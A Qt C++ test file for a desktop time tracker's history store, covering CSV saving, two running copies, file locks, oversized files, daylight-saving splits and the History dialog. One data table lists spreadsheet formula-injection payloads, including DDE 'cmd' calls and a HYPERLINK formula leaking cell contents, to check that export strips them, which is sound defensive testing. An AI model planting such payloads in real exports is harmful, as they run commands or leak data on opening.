// SPDX-License-Identifier: Unlicense
// The history file as the program keeps it: saved and read back, two running copies adding up, lines it cannot read
// kept, a file it cannot write or read said once while counting goes on; and the main window feeding it.
#include "core/HistoryStore.h"
#include "dialogs/HistoryDialog.h"
#include "platform/LockedFile.h"
#include "support/MainWindowFixture.h"
#include "support/ModalHelper.h"
#include "support/TestFiles.h"

#include <QAction>
#include <QDeadlineTimer>
#include <QFileDialog>
#include <QLabel>
#include <QLockFile>
#include <QPushButton>
#include <QScopeGuard>
#include <QTemporaryDir>
#include <QTest>
#include <ctime>
#include <thread>

class tst_HistoryStore : public QObject
{
    Q_OBJECT

private slots:
    void saveAndReadBack();
    void twoRunningCopiesBothAdd();
    void foreignLinesKept();
    void unwritableKeepsTheFigures_data();
    void unwritableKeepsTheFigures();
    void tooLargeIsLeftAlone_data();
    void tooLargeIsLeftAlone();
    void busyLockIsWaitedFor();
    void saveEndedButNotYetTaken();
    void exportHasTheDaysAlone_data();
    void exportHasTheDaysAlone();
    void windowRecordsWhatHappened();
    void noDayWastesMoreThanItCounted_data();
    void noDayWastesMoreThanItCounted();
    void windowSavesEveryMinute();
    void windowSaysAFailureOnce();
    void closeWaitsForTheSaveUnderWay();
    void historyDialogIsOneInstance();
    void historyDialogSaysWhatItCouldNotRead();
    void causesSavedBesideTheDays();
    void causesOfTwoRunningCopiesAddUp();
    void causesMovedAfterTheirSave();
    void causesSplitAtMidnight();
    void causesFileProblems_data();
    void causesFileProblems();
};

namespace {

const QDateTime Noon(QDate(2026, 12, 16), QTime(12, 0));

THistoryStore::TWallClock fixedAt(const QDateTime& when)
{
    return [when] {
        return when;
    };
}

// seconds counted by a tick at the store's now, all of them wasted or none.
void countSeconds(THistoryStore& store, qint64 seconds, bool wasted)
{
    TWaitingUnion::TTick tick;
    tick.Seconds = seconds;
    for (qint64 back = seconds - 1; wasted && back >= 0; --back)
        tick.WastedEndsMs.append(-back * 1000);
    store.CountTick(tick, 0);
}

// Wasted seconds by cause, counted by one tick at the store's now, in the order given.
void countCauses(THistoryStore& store, const QList<std::pair<QString, int>>& causes)
{
    TWaitingUnion::TTick tick;
    for (const auto& [cause, count] : causes) {
        for (int i = 0; i < count; ++i)
            tick.WastedCauses.append(cause);
    }
    tick.Seconds = tick.WastedCauses.size();
    for (qint64 back = tick.Seconds - 1; back >= 0; --back)
        tick.WastedEndsMs.append(-back * 1000);
    store.CountTick(tick, 0);
}

// Every day's causes add up to its wasted seconds, as the two files hold them.
void checkCausesAddUp(const QString& historyPath)
{
    const THistoryText days = THistoryText::Parse(readBytes(historyPath));
    const TCausesText causes
        = TCausesText::Parse(readBytes(QFileInfo(historyPath).dir().filePath(QStringLiteral("causes.csv"))));
    for (auto day = days.Days().begin(); day != days.Days().end(); ++day) {
        qint64 sum = 0;
        for (const qint64 count : causes.Days().value(day.key()))
            sum += count;
        QCOMPARE(sum, day->Wasted);
    }
}

QList<THistoryDialog*> historyDialogs()
{
    QList<THistoryDialog*> dialogs;
    const QList<QWidget*> windows = QApplication::topLevelWidgets();
    for (QWidget* window : windows) {
        if (auto* dialog = qobject_cast<THistoryDialog*>(window))
            dialogs << dialog;
    }
    return dialogs;
}

} // namespace

void tst_HistoryStore::saveAndReadBack()
{
    QTemporaryDir folder;
    const QString path = folder.filePath(QStringLiteral("missing/Quobble/history.csv"));
    THistoryStore store(path, fixedAt(Noon));
    countSeconds(store, 30, true);
    countSeconds(store, 10, false);
    store.CountClick();
    QVERIFY(!QFile::exists(path)); // nothing is written before a save
    QVERIFY(store.Save());
    QCOMPARE(readBytes(path), HistoryHeader + "2026-12-16,30,40,1\n");
    QVERIFY(!QFile::exists(path + QStringLiteral(".lock")));

    // Saved figures are not added a second time; new ones are.
    QVERIFY(store.Save());
    countSeconds(store, 5, false);
    QCOMPARE(store.Days(), (THistoryDays {{Noon.date(), {30, 45, 1}}}));
    QVERIFY(store.Save());
    QCOMPARE(readBytes(path), HistoryHeader + "2026-12-16,30,45,1\n");
    QCOMPARE(THistoryStore(path).Days(), (THistoryDays {{Noon.date(), {30, 45, 1}}}));
}

// Each copy adds its own unsaved seconds to what the file holds when it saves, so neither overwrites the other's.
void tst_HistoryStore::twoRunningCopiesBothAdd()
{
    QTemporaryDir folder;
    const QString path = folder.filePath(QStringLiteral("history.csv"));
    THistoryStore first(path, fixedAt(Noon));
    THistoryStore second(path, fixedAt(Noon.addDays(1)));
    countSeconds(first, 60, true);
    countSeconds(second, 100, false);
    QVERIFY(first.Save());
    QVERIFY(second.Save());
    countSeconds(first, 40, false);
    QVERIFY(first.Save());
    QCOMPARE(readBytes(path), HistoryHeader + "2026-12-16,60,100,0\n2026-12-17,0,100,0\n");
    // Each shows what the other saved once it reads the file again.
    second.Reread();
    QCOMPARE(second.Days().value(Noon.date()).Total, 100);
}

void tst_HistoryStore::foreignLinesKept()
{
    QTemporaryDir folder;
    const QString path = folder.filePath(QStringLiteral("history.csv"));
    writeBytes(path, HistoryHeader + "2026-12-16,1,2,3\nmy notes, not figures\n2026-12-1");
    THistoryStore store(path, fixedAt(Noon));
    countSeconds(store, 8, false);
    QVERIFY(store.Save());
    QCOMPARE(readBytes(path), HistoryHeader + "2026-12-16,1,10,3\nmy notes, not figures\n2026-12-1\n");
}

void tst_HistoryStore::unwritableKeepsTheFigures_data()
{
    QTest::addColumn<QString>("blocker"); // what stands where the file or its folder belongs
    QTest::newRow("a file where the folder belongs") << "folder";
    QTest::newRow("a folder where the file belongs") << "file";
    QTest::newRow("a file too large to read") << "huge";
}

// A save that fails leaves the file as it was and keeps this run's figures for the next save.
void tst_HistoryStore::unwritableKeepsTheFigures()
{
    QFETCH(QString, blocker);
    QTemporaryDir folder;
    const QString path = folder.filePath(QStringLiteral("Quobble/history.csv"));
    if (blocker == QStringLiteral("folder"))
        writeBytes(folder.filePath(QStringLiteral("Quobble")), "not a folder");
    else if (blocker == QStringLiteral("file"))
        QVERIFY(QDir().mkpath(path));
    else {
        QVERIFY(QDir().mkpath(folder.filePath(QStringLiteral("Quobble"))));
        writeSparse(path, HistoryHeader, TLockedFile::MaxSize + 1);
    }

    THistoryStore store(path, fixedAt(Noon));
    countSeconds(store, 20, true);
    QVERIFY(!store.Save());
    if (blocker == QStringLiteral("huge"))
        QCOMPARE(QFileInfo(path).size(), TLockedFile::MaxSize + 1);
    QCOMPARE(store.Days().value(Noon.date()), (TDayFigures {20, 20, 0}));

    // Once the way is clear the next save writes everything.
    if (blocker == QStringLiteral("folder"))
        QVERIFY(QFile::remove(folder.filePath(QStringLiteral("Quobble"))));
    else if (blocker == QStringLiteral("file"))
        QVERIFY(QDir(path).removeRecursively());
    else
        QVERIFY(QFile::remove(path));
    countSeconds(store, 1, false);
    QVERIFY(store.Save());
    QCOMPARE(readBytes(path), HistoryHeader + "2026-12-16,20,21,0\n");
}

void tst_HistoryStore::tooLargeIsLeftAlone_data()
{
    QTest::addColumn<QByteArray>("content");
    QTest::addColumn<qint64>("size"); // the file's, sparse beyond the content
    QTest::addColumn<QString>("reason");
    QTest::addColumn<bool>("readable"); // for History, as it stands
    // As many days as 1900 to 2200 hold, none of them the day this run counts.
    QByteArray days = HistoryHeader;
    QDate date(1900, 1, 1);
    for (qsizetype count = 0; count < THistoryStore::MaxDays; date = date.addDays(1)) {
        if (date != Noon.date()) {
            days += date.toString(Qt::ISODate).toLatin1() + ",0,1,0\n";
            ++count;
        }
    }
    const QString more = QStringLiteral(", more than a record of the days from 1900 to 2200 can; it is left as it is");
    // Written, it would no longer be read.
    QTest::newRow("as many days as 1900 to 2200 hold, and this run's")
        << days << qint64(days.size()) << "it holds 109939 days with this run's" + more << true;
    days += date.toString(Qt::ISODate).toLatin1() + ",0,1,0\n";
    QTest::newRow("more days than 1900 to 2200 hold")
        << days << qint64(days.size()) << "it holds 109939 days" + more << false;
    QTest::newRow("more bytes than those days take")
        << HistoryHeader << qint64(55'000'000) << "it holds 55.0 MB" + more << false;
}

// A file too large to be a real record is neither read (History would wait for it, and then for its rows) nor written:
// a save says why, and the file stays as it was.
void tst_HistoryStore::tooLargeIsLeftAlone()
{
    QFETCH(QByteArray, content);
    QFETCH(qint64, size);
    QFETCH(QString, reason);
    QFETCH(bool, readable);
    QCOMPARE(QDate(1900, 1, 1).daysTo(QDate(2201, 1, 1)), THistoryStore::MaxDays);
    QTemporaryDir folder;
    const QString path = folder.filePath(QStringLiteral("history.csv"));
    writeSparse(path, content, size);
    const QStringList before = treeOf(folder.path());

    THistoryStore store(path, fixedAt(Noon));
    countSeconds(store, 20, true);
    QVERIFY(!store.Save());
    QCOMPARE(store.ErrorString(), reason);
    QCOMPARE(store.ReadFailure().isEmpty(), readable);
    QCOMPARE(store.Day(Noon.date()), (TDayFigures {20, 20, 0}));
    QCOMPARE(treeOf(folder.path()), before);
}

// Another running copy writing a large file holds the lock for longer than a second: the save waits for it and is
// no failure, and the window is not held meanwhile.
void tst_HistoryStore::busyLockIsWaitedFor()
{
    QTemporaryDir folder;
    const QString path = folder.filePath(QStringLiteral("history.csv"));
    writeBytes(path, HistoryHeader + "2026-12-15,1,2,3\n");
    QLockFile other(path + QStringLiteral(".lock"));
    QVERIFY(other.tryLock(0));

    THistoryStore store(path, fixedAt(Noon));
    countSeconds(store, 30, false);
    std::optional<QString> said;
    store.StartSave([&](const QString& failure) { said = failure; });
    countSeconds(store, 5, false); // counted while the save waits: it goes with the next
    QTest::qWait(1500);
    QVERIFY(!said);
    QCOMPARE(store.Day(Noon.date()), (TDayFigures {0, 35, 0}));
    other.unlock();
    QTRY_VERIFY(said);
    QCOMPARE(*said, QString());
    QCOMPARE(readBytes(path), HistoryHeader + "2026-12-15,1,2,3\n2026-12-16,0,30,0\n");
    QVERIFY(store.Save());
    QCOMPARE(readBytes(path), HistoryHeader + "2026-12-15,1,2,3\n2026-12-16,0,35,0\n");
}

// A save whose thread has ended while the event loop has not yet brought its end is no save under way: the next one
// starts.
void tst_HistoryStore::saveEndedButNotYetTaken()
{
    QTemporaryDir folder;
    const QString path = folder.filePath(QStringLiteral("history.csv"));
    THistoryStore store(path, fixedAt(Noon));
    countSeconds(store, 60, false);
    int ended = 0;
    const auto count = [&](const QString&) {
        ++ended;
    };
    store.StartSave(count);
    countSeconds(store, 60, false);
    // Asked again and again without the event loop, which would bring the end: once the first save has ended, the
    // call takes its end and starts the next.
    for (QDeadlineTimer deadline(10000); ended == 0 && !deadline.hasExpired();) {
        store.StartSave(count);
        std::this_thread::sleep_for(std::chrono::milliseconds(10));
    }
    QCOMPARE(ended, 1);
    QTRY_COMPARE(readBytes(path), HistoryHeader + "2026-12-16,0,120,0\n");
    QTRY_COMPARE(ended, 2);
}

void tst_HistoryStore::exportHasTheDaysAlone_data()
{
    QTest::addColumn<QByteArray>("line"); // a line in the history file that is not a day
    QTest::newRow("a formula") << QByteArray("=HYPERLINK(\"http://example.invalid/?\"&A1,\"Click\")");
    QTest::newRow("a command through DDE") << QByteArray("+cmd|' /C calc'!A0");
    QTest::newRow("an at sign") << QByteArray("@SUM(1+1)*cmd|' /C calc'!A0");
    QTest::newRow("a minus") << QByteArray("-2+3+cmd|' /C calc'!A0");
    QTest::newRow("a tab before the formula") << QByteArray("\t=1+1");
    QTest::newRow("a bare carriage return") << QByteArray("2026-12-01,1,2\r=1+1,3");
    QTest::newRow("an unbalanced quote") << QByteArray("\"2026-12-02,1,2,3");
    QTest::newRow("one field") << QByteArray("note");
    QTest::newRow("five fields") << QByteArray("2026-12-03,1,2,3,=4");
}

// Export writes the header and the days alone, as RFC 4180 reads them: every row four fields, CR LF ends, no cell that
// a spreadsheet would take as a formula, whatever else the file holds.
void tst_HistoryStore::exportHasTheDaysAlone()
{
    QFETCH(QByteArray, line);
    QTemporaryDir folder;
    const QString path = folder.filePath(QStringLiteral("history.csv"));
    writeBytes(path, HistoryHeader + "2026-12-15,1,2,3\n" + line + "\n2026-12-16,4,5,6\n");
    THistoryStore store(path, fixedAt(Noon));
    countSeconds(store, 1, false);
    const QByteArray csv = store.Csv();
    QCOMPARE(csv, QByteArray("date,wasted_seconds,total_seconds,clicks\r\n2026-12-15,1,2,3\r\n2026-12-16,4,6,6\r\n"));
    QVERIFY(csv.endsWith("\r\n"));
    for (const QByteArray& row : csv.chopped(1).split('\n')) {
        QVERIFY(row.endsWith('\r'));
        QVERIFY(!row.chopped(1).contains('\r') && !row.contains('"'));
        const QList<QByteArray> cells = row.chopped(1).split(',');
        QCOMPARE(cells.size(), 4);
        for (const QByteArray& cell : cells)
            QVERIFY2(!cell.isEmpty() && !QByteArray("=+-@\t\r").contains(cell[0]), cell.constData());
    }
}

// What the window counts goes into the record, held seconds as wasted; resets clear the window, not the record;
// the close saves the rest.
void tst_HistoryStore::windowRecordsWhatHappened()
{
    TMainWindowFixture f;
    f.Spend(3, 2);
    QTest::mouseClick(f.Button, Qt::LeftButton, Qt::ShiftModifier); // resets both counters of the window
    QTest::mouseClick(f.Button, Qt::LeftButton, Qt::ControlModifier);
    f.Tick(4);
    QCOMPARE(f.Session->TotalSeconds(), 4);
    QVERIFY(!QFile::exists(f.HistoryPath()));
    QVERIFY(f.Form->close());
    QCOMPARE(readBytes(f.HistoryPath()), HistoryHeader + "2026-12-16,3,9,3\n");
    QVERIFY(QFile::exists(f.IniPath()));
}

void tst_HistoryStore::noDayWastesMoreThanItCounted_data()
{
    QTest::addColumn<QByteArray>("zone"); // TZ, or empty for the machine's
    QTest::addColumn<QDateTime>("start"); // the wall clock when the window starts
    // The run, a step at a time: "run 3600" (ticks, a second each, on both clocks), "suspend 36000" (the machine
    // sleeps: the wall clock moves, the window's own clock does not), "step -3600" (the wall clock is set), "record
    // 36000" (a wait of so many seconds that ended now), "begin" (a wait that stays open).
    QTest::addColumn<QStringList>("steps");
    QTest::addColumn<QByteArray>("record"); // history.csv after the close, its header left out

    const QDateTime evening(QDate(2026, 12, 16), QTime(22, 0));
    // A shell reports a command of ten hours that ran across the night; the machine slept meanwhile.
    QTest::newRow("a suspend across midnight")
        << QByteArray() << evening << QStringList {"run 3600", "suspend 36000", "run 44", "record 36000", "run 1"}
        << QByteArray("2026-12-16,3600,3600,0\n2026-12-17,44,45,0\n");
    QTest::newRow("the wall clock set back an hour across midnight")
        << QByteArray() << QDateTime(QDate(2026, 12, 16), QTime(23, 30))
        << QStringList {"run 3600", "step -3600", "run 600", "record 4200", "run 1"}
        << QByteArray("2026-12-16,2400,2401,0\n2026-12-17,1800,1800,0\n");
    // Clocks go forward at two in the night: the 29th has 23 hours.
    QTest::newRow("a daylight-saving change")
        << QByteArray("Europe/Berlin") << QDateTime(QDate(2026, 3, 28), QTime(23, 0))
        << QStringList {"run 14400", "record 18000", "run 1"}
        << QByteArray("2026-03-28,3600,3600,0\n2026-03-29,10800,10801,0\n");
    // Chile's clocks go from midnight to one: the 6th of September has no midnight.
    QTest::newRow("a daylight-saving change at midnight")
        << QByteArray("America/Santiago") << QDateTime(QDate(2026, 9, 5), QTime(23, 0))
        << QStringList {"run 7200", "suspend 600", "run 60", "record 7800", "run 1"}
        << QByteArray("2026-09-05,3600,3600,0\n2026-09-06,3660,3661,0\n");
    QTest::newRow("a recorded wait longer than the run")
        << QByteArray() << QDateTime(QDate(2026, 12, 16), QTime(20, 0))
        << QStringList {"run 10800", "suspend 28800", "run 60", "record 86400", "run 1"}
        << QByteArray("2026-12-16,10800,10800,0\n2026-12-17,60,61,0\n");
    // Opened at eight in the evening and forgotten; the machine slept ten hours in between.
    QTest::newRow("a wait of twelve hours expiring")
        << QByteArray() << QDateTime(QDate(2026, 12, 16), QTime(20, 0))
        << QStringList {"begin", "run 7200", "suspend 36000", "run 40000"}
        << QByteArray("2026-12-16,7200,7200,0\n2026-12-17,36000,40000,0\n");
}

// A wait can only make seconds already counted wasted: whatever the wall clock does meanwhile, each such second goes
// to the date it was counted on, so no day of the record holds more wasted seconds than it counted.
void tst_HistoryStore::noDayWastesMoreThanItCounted()
{
    QFETCH(QByteArray, zone);
    QFETCH(QDateTime, start);
    QFETCH(QStringList, steps);
    QFETCH(QByteArray, record);
    const QByteArray zoneBefore = qgetenv("TZ");
    const bool zoneWasSet = qEnvironmentVariableIsSet("TZ");
    const auto restoreZone = qScopeGuard([&] {
        if (zoneWasSet)
            qputenv("TZ", zoneBefore);
        else
            qunsetenv("TZ");
        tzset();
    });
    if (!zone.isEmpty()) {
        qputenv("TZ", zone);
        tzset();
    }
    TMainWindowFixture f;
    // Read again in the zone now set.
    f.WallStart = QDateTime(start.date(), start.time());
    for (const QString& step : steps) {
        const QString verb = step.section(u' ', 0, 0);
        const qint64 seconds = step.section(u' ', 1, 1).toLongLong();
        if (verb == u"run") {
            for (qint64 left = seconds; left > 0; left -= 60)
                f.Tick(std::min<qint64>(left, 60));
        } else if (verb == u"suspend" || verb == u"step") {
            f.WallStart = f.WallStart.addSecs(seconds);
        } else if (verb == u"record") {
            f.Session->RecordWait(seconds * 1000);
        } else if (verb == u"begin") {
            f.Session->BeginWait(QString());
        } else {
            QFAIL(qPrintable(step));
        }
    }
    QVERIFY(f.Form->close());
    const QByteArray written = readBytes(f.HistoryPath());
    const THistoryDays days = THistoryText::Parse(written).Days();
    for (auto day = days.begin(); day != days.end(); ++day)
        QVERIFY2(day->Wasted <= day->Total,
                 qPrintable(day.key().toString(Qt::ISODate) + QStringLiteral(": ") + QString::fromLatin1(written)));
    QCOMPARE(written, HistoryHeader + record);
}

// At least once a minute while running, so a crash loses at most the last minute.
void tst_HistoryStore::windowSavesEveryMinute()
{
    TMainWindowFixture f;
    f.Press();
    for (int second = 0; second < 59; ++second)
        f.Tick();
    QVERIFY(!QFile::exists(f.HistoryPath()));
    f.Tick();
    // Written by the save's thread; the window takes its end from its event loop, which the next minute's save must
    // not wait for.
    QTRY_COMPARE(readBytes(f.HistoryPath()), HistoryHeader + "2026-12-16,60,60,0\n");
    f.Release();
    for (int second = 0; second < 60; ++second)
        f.Tick();
    QTRY_COMPARE(readBytes(f.HistoryPath()), HistoryHeader + "2026-12-16,60,120,1\n");
}

// A history that cannot be written is said once a run; the window keeps counting and still closes, and its
// settings are written.
void tst_HistoryStore::windowSaysAFailureOnce()
{
    TMainWindowFixture f(true);
    TMessageBoxCatcher boxes;
    const QString folder = QFileInfo(f.HistoryPath()).path();
    QVERIFY(QDir().mkpath(QFileInfo(folder).path()));
    writeBytes(folder, "a file where the folder belongs");
    for (int second = 0; second < 150; ++second) {
        f.Tick();
        QCoreApplication::processEvents();
    }
    // The path, and why.
    QTRY_COMPARE(boxes.Texts(),
                 QStringList {QStringLiteral("Unable to write to %1: Not a directory").arg(f.HistoryPath())});
    QCOMPARE(f.Session->TotalSeconds(), 150);
    QVERIFY(f.Form->close());
    QCOMPARE(boxes.Shown.size(), 1);
    QCOMPARE(readBytes(f.IniPath()), FreshSettingsFile);
}

// A close while a minute's save is still under way waits for it and saves the rest: no second counted twice or lost.
void tst_HistoryStore::closeWaitsForTheSaveUnderWay()
{
    TMainWindowFixture f;
    f.Tick(60);
    f.Tick(7);
    QVERIFY(f.Form->close());
    QCOMPARE(readBytes(f.HistoryPath()), HistoryHeader + "2026-12-16,0,67,0\n");
}

// "History..." opens one dialog beside the window; choosing it again brings the same one forward; while shown it
// follows the counting.
void tst_HistoryStore::historyDialogIsOneInstance()
{
    TMainWindowFixture f(true);
    f.Tick(5);
    // Where the screen has room beside the window (Qt would centre the dialog over it and hide it).
    f.Form->move(600, 100);
    f.Action("History1")->trigger();
    QList<THistoryDialog*> dialogs = historyDialogs();
    QCOMPARE(dialogs.size(), 1);
    THistoryDialog* dialog = dialogs.first();
    // A window of its own, which the window manager does not keep above the always-on-top main window.
    QVERIFY(!dialog->parentWidget());
    QVERIFY(dialog->isWindow());
    QVERIFY(dialog->isVisible());
    QVERIFY(!dialog->isModal());
    QVERIFY2(!dialog->frameGeometry().intersects(f.Form->frameGeometry()),
             qPrintable(QStringLiteral("the dialog at %1,%2 %3x%4 covers the window")
                            .arg(dialog->x())
                            .arg(dialog->y())
                            .arg(dialog->width())
                            .arg(dialog->height())));
    auto* today = dialog->findChild<QLabel*>(QStringLiteral("Today Total"));
    QCOMPARE(today->text(), QStringLiteral("00h 00m 05s"));
    f.Tick();
    QCOMPARE(today->text(), QStringLiteral("00h 00m 06s"));

    // Moved by the person and closed, it comes back where they left it.
    dialog->move(10, 20);
    dialog->close();
    f.Tick();
    QCOMPARE(today->text(), QStringLiteral("00h 00m 06s")); // no work while closed
    f.Action("History1")->trigger();
    f.Action("History1")->trigger();
    QCOMPARE(historyDialogs(), QList<THistoryDialog*> {dialog});
    QVERIFY(dialog->isVisible());
    QCOMPARE(dialog->pos(), QPoint(10, 20));
    QCOMPARE(today->text(), QStringLiteral("00h 00m 07s"));

    // Choosing where to export blocks the History window only: the main window's button still takes a press.
    bool held = false;
    whenModal([&](QWidget* chooser) {
        QVERIFY(qobject_cast<QFileDialog*>(chooser));
        QCOMPARE(chooser->windowModality(), Qt::WindowModal);
        // As a person would: once the chooser is there, a press on the main window's button.
        QVERIFY(QTest::qWaitForWindowActive(chooser));
        const QPoint at = f.Button->mapTo(f.Form.get(), f.Button->rect().center());
        QTest::mousePress(f.Form->windowHandle(), Qt::LeftButton, {}, at);
        held = f.Session->ButtonHeld();
        QTest::mouseRelease(f.Form->windowHandle(), Qt::LeftButton, {}, at);
        chooser->close();
    });
    dialog->findChild<QPushButton*>(QStringLiteral("ExportButton"))->click();
    QTRY_VERIFY(held);
    // Closing the main window takes the program down with the History window still open.
    QVERIFY(!dialog->testAttribute(Qt::WA_QuitOnClose));
}

// The History window says how many lines of the file it could not read, under the totals where a screen reader reads
// it too, or why it could not read the file at all.
void tst_HistoryStore::historyDialogSaysWhatItCouldNotRead()
{
    TMainWindowFixture f(true);
    QVERIFY(QDir().mkpath(QFileInfo(f.HistoryPath()).path()));
    writeBytes(f.HistoryPath(), HistoryHeader + "2026-12-15,1,2,3\n=1+1\n2026-12-14;1;2;3\n");
    f.Action("History1")->trigger();
    THistoryDialog* dialog = historyDialogs().value(0);
    QVERIFY(dialog);
    auto* unread = dialog->findChild<QLabel*>(QStringLiteral("Unread"));
    QVERIFY(unread->isVisible());
    QCOMPARE(unread->text(),
             QStringLiteral("2 lines of the history file could not be read; they are kept in the file as they are."));
    dialog->close();

    writeSparse(f.HistoryPath(), HistoryHeader, 9 * 1024 * 1024);
    f.Action("History1")->trigger();
    QVERIFY2(unread->text().startsWith(QStringLiteral("The history file could not be read: it holds 9.4 MB")),
             qPrintable(unread->text()));
}

void tst_HistoryStore::causesSavedBesideTheDays()
{
    QTemporaryDir folder;
    const QString path = folder.filePath(QStringLiteral("Quobble/history.csv"));
    const QString causesPath = folder.filePath(QStringLiteral("Quobble/causes.csv"));
    THistoryStore store(path, fixedAt(Noon));
    QCOMPARE(store.CausesFileName(), causesPath);
    countCauses(store, {{"make", 3}, {"a, \"b\"", 2}, {"make", 1}});
    countSeconds(store, 4, false);
    QVERIFY(!QFile::exists(causesPath));
    QVERIFY(store.Save());
    QCOMPARE(readBytes(path), HistoryHeader + "2026-12-16,6,10,0\n");
    QCOMPARE(readBytes(causesPath), TCausesText::Header + "\n2026-12-16,\"a, \"\"b\"\"\",2\n2026-12-16,make,4\n");
    QVERIFY(!QFile::exists(causesPath + QStringLiteral(".lock")));
    // Saved causes are not added again; a save with nothing new leaves the file alone.
    QVERIFY(store.Save());
    countCauses(store, {{"make", 1}});
    QVERIFY(store.Save());
    QCOMPARE(readBytes(causesPath), TCausesText::Header + "\n2026-12-16,\"a, \"\"b\"\"\",2\n2026-12-16,make,5\n");
    checkCausesAddUp(path);
    QCOMPARE(THistoryStore(path).Causes(), (TCauseDays {{Noon.date(), {{"make", 5}, {"a, \"b\"", 2}}}}));
    QCOMPARE(store.CausesCsv(), TCausesText::Header + "\r\n2026-12-16,\"a, \"\"b\"\"\",2\r\n2026-12-16,make,5\r\n");
}

// Both copies save at once, each on its own thread: the lock makes one wait for the other, and both add theirs.
void tst_HistoryStore::causesOfTwoRunningCopiesAddUp()
{
    QTemporaryDir folder;
    const QString path = folder.filePath(QStringLiteral("history.csv"));
    THistoryStore first(path, fixedAt(Noon));
    THistoryStore second(path, fixedAt(Noon));
    for (int round = 0; round < 20; ++round) {
        countCauses(first, {{"make", 2}, {"button", 1}});
        countCauses(second, {{"make", 1}, {"cargo", 3}});
        std::optional<QString> firstSaid, secondSaid;
        first.StartSave([&](const QString& failure) { firstSaid = failure; });
        second.StartSave([&](const QString& failure) { secondSaid = failure; });
        // Waits for both saves to end, however slow a loaded machine makes them; the bound only stops a hang.
        QTRY_VERIFY_WITH_TIMEOUT(firstSaid && secondSaid, 120000);
        QCOMPARE(*firstSaid, QString());
        QCOMPARE(*secondSaid, QString());
    }
    QCOMPARE(readBytes(folder.filePath(QStringLiteral("causes.csv"))),
             TCausesText::Header + "\n2026-12-16,button,20\n2026-12-16,cargo,60\n2026-12-16,make,60\n");
    checkCausesAddUp(path);
}

// A second saved under one cause and given to another later (a wait recorded over a held button) moves in the file.
void tst_HistoryStore::causesMovedAfterTheirSave()
{
    QTemporaryDir folder;
    const QString path = folder.filePath(QStringLiteral("history.csv"));
    THistoryStore store(path, fixedAt(Noon));
    TWaitingUnion time(0);
    time.SetHeld(true);
    for (qint64 ms = 1000; ms <= 3000; ms += 1000)
        store.CountTick(time.Tick(ms), ms);
    time.SetHeld(false);
    QVERIFY(store.Save());
    checkCausesAddUp(path);
    time.Record(3500, 2500, QStringLiteral("make"));
    store.CountTick(time.Tick(4000), 4000);
    QVERIFY(store.Save());
    QCOMPARE(readBytes(folder.filePath(QStringLiteral("causes.csv"))),
             TCausesText::Header + "\n2026-12-16,button,1\n2026-12-16,make,2\n");
    checkCausesAddUp(path);
}

void tst_HistoryStore::causesSplitAtMidnight()
{
    // A wait over midnight: its seconds before it go to the day before, the rest to the new day, causes with them.
    QTemporaryDir folder;
    const QString path = folder.filePath(QStringLiteral("history.csv"));
    const QDateTime start(QDate(2026, 12, 16), QTime(23, 59, 57));
    qint64 clockMs = 0;
    THistoryStore store(path, [&] { return start.addMSecs(clockMs); });
    TWaitingUnion time(0);
    const auto wait = time.Begin(0, QStringLiteral("make"));
    time.SetHeld(true);
    for (clockMs = 1000; clockMs <= 6000; clockMs += 1000) {
        if (clockMs == 2000)
            time.End(wait, 1500);
        store.CountTick(time.Tick(clockMs), clockMs);
    }
    QVERIFY(store.Save());
    QCOMPARE(readBytes(path), HistoryHeader + "2026-12-16,3,3,0\n2026-12-17,3,3,0\n");
    QCOMPARE(readBytes(folder.filePath(QStringLiteral("causes.csv"))),
             TCausesText::Header + "\n2026-12-16,button,1\n2026-12-16,make,2\n2026-12-17,button,3\n");
}

void tst_HistoryStore::causesFileProblems_data()
{
    QTest::addColumn<QByteArray>("content");
    QTest::addColumn<qint64>("size"); // the file's, sparse beyond the content
    QTest::addColumn<QString>("failure");
    QTest::addColumn<QByteArray>("after"); // the file after the save; empty: as it was

    QTest::newRow("damaged lines kept after the days")
        << QByteArray("date,cause,wasted_seconds\n2026-12-16,make,1\nmy notes\n2026-12-1") << qint64(0) << QString()
        << TCausesText::Header + "\n2026-12-16,make,8\nmy notes\n2026-12-1\n";
    QTest::newRow("saved by a spreadsheet")
        << QByteArray("\xEF\xBB\xBF\"date\";\"cause\";\"wasted_seconds\"\r\n"
                      "\"2026-12-15\";\"make\";\"4\"\r\n")
        << qint64(0) << QString() << TCausesText::Header + "\n2026-12-15,make,4\n2026-12-16,make,7\n";
    QTest::newRow("too large") << TCausesText::Header << qint64(70'000'000)
                               << "causes.csv: it holds 70.0 MB, more than a record of causes the program keeps can; "
                                  "it is left as it is"
                               << QByteArray();
}

// Trouble with the causes file never costs the days: they are saved; the causes wait for a save that can write them.
void tst_HistoryStore::causesFileProblems()
{
    QFETCH(QByteArray, content);
    QFETCH(qint64, size);
    QFETCH(QString, failure);
    QFETCH(QByteArray, after);
    QTemporaryDir folder;
    const QString path = folder.filePath(QStringLiteral("history.csv"));
    const QString causesPath = folder.filePath(QStringLiteral("causes.csv"));
    if (size > 0)
        writeSparse(causesPath, content, size);
    else
        writeBytes(causesPath, content);
    const auto stamp = [&] {
        const QFileInfo file(causesPath);
        return std::make_pair(file.size(), file.lastModified());
    };
    const auto before = stamp();

    THistoryStore store(path, fixedAt(Noon));
    countCauses(store, {{"make", 7}});
    QCOMPARE(store.Save(), failure.isEmpty());
    QCOMPARE(store.ErrorString(), failure);
    QCOMPARE(readBytes(path), HistoryHeader + "2026-12-16,7,7,0\n");
    if (after.isEmpty()) {
        QCOMPARE(stamp(), before);
        QCOMPARE(store.CausesReadFailure(), failure);
        // Not lost: shown, and saved again by the next save, not twice.
        QCOMPARE(store.Causes().value(Noon.date()).value(QStringLiteral("make")), 7);
        QVERIFY(QFile::resize(causesPath, 0));
        QVERIFY(store.Save());
        QCOMPARE(readBytes(causesPath), TCausesText::Header + "\n2026-12-16,make,7\n");
    } else {
        QCOMPARE(readBytes(causesPath), after);
    }
}

QTEST_MAIN(tst_HistoryStore)
#include "tst_historystore.moc"
